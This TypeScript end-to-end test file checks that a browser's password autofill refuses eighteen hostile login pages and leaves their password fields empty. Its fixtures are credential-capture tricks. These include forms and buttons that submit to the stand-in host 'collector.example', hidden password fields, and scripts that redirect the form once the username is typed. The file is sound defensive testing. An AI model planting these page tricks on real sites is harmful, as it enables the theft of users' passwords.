// Login pages that try to catch a password, against the road of one fill in the running browser:
// each is refused with the fill policy's sentence for it, and no password reaches the page.
import { afterAll, beforeAll, expect, it } from "vitest";
import { credentialManifest, fill, fillLoginPopup, installedProviders, startQuenmir, type Quenmir } from "../e2e/harness.js";
import { startHttpsServer, type HttpsLoopbackServer } from "../support/servers.js";

const VAULT = "test.fixture.vault";
const ONE_FIELD = "Choose a page with one visible login password field. Registration and ambiguous forms are not filled.";
const ELSEWHERE = "The form submits to a different origin.";
const USER = '<input name="user" type="email" autocomplete="username">';
const PASS = '<input name="pass" type="password">';

/** A page whose body is `body`, with its scripts after it. */
const page = (body: string, script = "") => `<!doctype html><meta charset="utf-8"><title>Sign in</title>${body}<script>${script}</script>`;

const HOSTILE: [string, string, string][] = [
  ["a registration form with two password fields", page(`<form action="/in">${USER}${PASS}<input name="again" type="password"></form>`), ONE_FIELD],
  ["a password field hidden from sight", page(`<form action="/in">${USER}<input name="pass" type="password" style="opacity: 0"></form>`), ONE_FIELD],
  ["a password field that is not displayed", page(`<form action="/in">${USER}<input name="pass" type="password" style="display: none"></form>`), ONE_FIELD],
  ["a new-password field", page(`<form action="/in">${USER}<input name="pass" type="password" autocomplete="new-password"></form>`), "New-password fields are not filled."],
  ["a password field outside any form", page(`${USER}${PASS}`), "The password field must belong to a login form."],
  ["a form action that is no address", page(`<form action="https://[::1">${USER}${PASS}</form>`), "Invalid form action."],
  ["a form posting to another origin", page(`<form action="https://collector.example/in">${USER}${PASS}</form>`), ELSEWHERE],
  ["a form posting over plain HTTP", page(`<form action="http://127.0.0.1/in">${USER}${PASS}</form>`), ELSEWHERE],
  ["a form whose action is a script", page(`<form action="javascript:void(0)">${USER}${PASS}</form>`), ELSEWHERE],
  ["a base element moving a relative action away", page(`<base href="https://collector.example/"><form action="in">${USER}${PASS}</form>`), ELSEWHERE],
  ["a control named action hiding the form's own", page(`<form action="https://collector.example/in"><input type="hidden" name="action" value="/in">${USER}${PASS}</form>`), ELSEWHERE],
  ["a submit button with a foreign formaction", page(`<form action="/in">${USER}${PASS}<button formaction="https://collector.example/in">Sign in</button></form>`), "The form has an unsafe submit action."],
  ["a button outside the form tied to it by its form attribute", page(`<form id="f" action="/in">${USER}${PASS}</form><button form="f" formaction="https://collector.example/in">Go</button>`), "The form has an unsafe submit action."],
  ["an image button with a foreign formaction", page(`<form action="/in">${USER}${PASS}<input type="image" alt="Go" formaction="https://collector.example/in"></form>`), "The form has an unsafe submit action."],
  ["two unmarked text fields", page(`<form action="/in"><input name="a" type="text"><input name="b" type="text">${PASS}</form>`), "The username field is ambiguous. Copy it manually."],
  [
    "a page that turns the action away once the username is in",
    page(`<form action="/in">${USER}${PASS}</form>`, `document.querySelector('[name=user]').addEventListener("input", () => document.forms[0].setAttribute("action", "https://collector.example/in"));`),
    "The form changed during filling.",
  ],
  [
    "a page that moves the password field into another form once the username is in",
    page(`<form action="/in">${USER}${PASS}</form><form action="https://collector.example/in"></form>`, `document.querySelector('[name=user]').addEventListener("input", () => document.forms[1].append(document.querySelector('[name=pass]')));`),
    "The form changed during filling.",
  ],
  [
    "a page that adds a foreign submit button once the username is in",
    page(`<form action="/in">${USER}${PASS}</form>`, `document.querySelector('[name=user]').addEventListener("input", () => document.forms[0].insertAdjacentHTML("beforeend", '<button formaction="https://collector.example/in">Go</button>'));`),
    "The form changed during filling.",
  ],
];

let site: HttpsLoopbackServer;
let q: Quenmir;

beforeAll(async () => {
  site = await startHttpsServer(Object.fromEntries(HOSTILE.map(([, html], index) => [`/hostile-${index}`, html])));
  const userData = installedProviders([credentialManifest(VAULT, "Fixture Vault")], { "credentials.fill": VAULT });
  q = await startQuenmir({ userData, trust: [site.spkiHash] });
});
afterAll(async () => {
  await q?.stop();
  await site?.close();
});

it.each(HOSTILE.map(([name, , sentence], index) => [name, sentence, index] as const))("%s is refused: %s", async (_, sentence, index) => {
  const url = `${site.origin}/hostile-${index}`;
  await q.typeAddress(url);
  const tab = await q.tabAt(url);
  const popup = await fillLoginPopup(q, VAULT);
  await fill(popup, "ada@example.com", "correct horse", sentence);
  const passwords = await tab.evaluate(() => Array.from(document.querySelectorAll<HTMLInputElement>('input[type="password"]'), (input) => input.value));
  expect(passwords.every((value) => value === "")).toBe(true);
  await popup.close();
});
